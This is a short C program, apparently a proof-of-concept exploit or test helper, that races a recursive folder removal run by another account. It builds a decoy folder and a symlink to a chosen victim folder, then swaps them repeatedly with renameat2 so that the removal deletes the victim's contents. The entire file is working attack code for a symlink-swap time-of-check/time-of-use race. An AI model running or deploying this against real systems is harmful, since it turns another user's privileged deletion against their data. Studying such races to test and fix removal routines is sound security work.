/*
 * Run in a folder another account will remove: makes a folder "d" holding the names of the victim folder's files
 * and a link "s" to the victim, says "ready", then swaps the two as fast as it can until the folder is gone.
 * A removal that checks "s" and then acts on it by name may meet the victim in its place.
 */
#define _GNU_SOURCE
#include <dirent.h>
#include <errno.h>
#include <fcntl.h>
#include <stdio.h>
#include <sys/stat.h>
#include <sys/syscall.h>
#include <unistd.h>

#ifndef RENAME_EXCHANGE
#define RENAME_EXCHANGE (1 << 1)
#endif

int main(int argc, char **argv) {
  if (argc != 2) {
    fprintf(stderr, "usage: swapper VICTIM_FOLDER\n");
    return 2;
  }
  if (mkdir("d", 0700) != 0 || symlink(argv[1], "s") != 0) {
    perror("swapper: setting up");
    return 1;
  }
  DIR *victim = opendir(argv[1]);
  if (!victim) {
    perror("swapper: opendir");
    return 1;
  }
  int folder = open("d", O_RDONLY | O_DIRECTORY);
  for (struct dirent *entry; (entry = readdir(victim));) {
    if (entry->d_name[0] == '.') continue;
    int fd = openat(folder, entry->d_name, O_WRONLY | O_CREAT | O_EXCL, 0600);
    if (fd >= 0) close(fd);
  }
  closedir(victim);
  close(folder);
  if (syscall(SYS_renameat2, AT_FDCWD, "d", AT_FDCWD, "s", RENAME_EXCHANGE) != 0) {
    perror("swapper: renameat2");
    return 1;
  }
  printf("ready\n");
  fflush(stdout);
  for (;;) {
    if (syscall(SYS_renameat2, AT_FDCWD, "d", AT_FDCWD, "s", RENAME_EXCHANGE) != 0 && errno == ENOENT) return 0;
  }
}
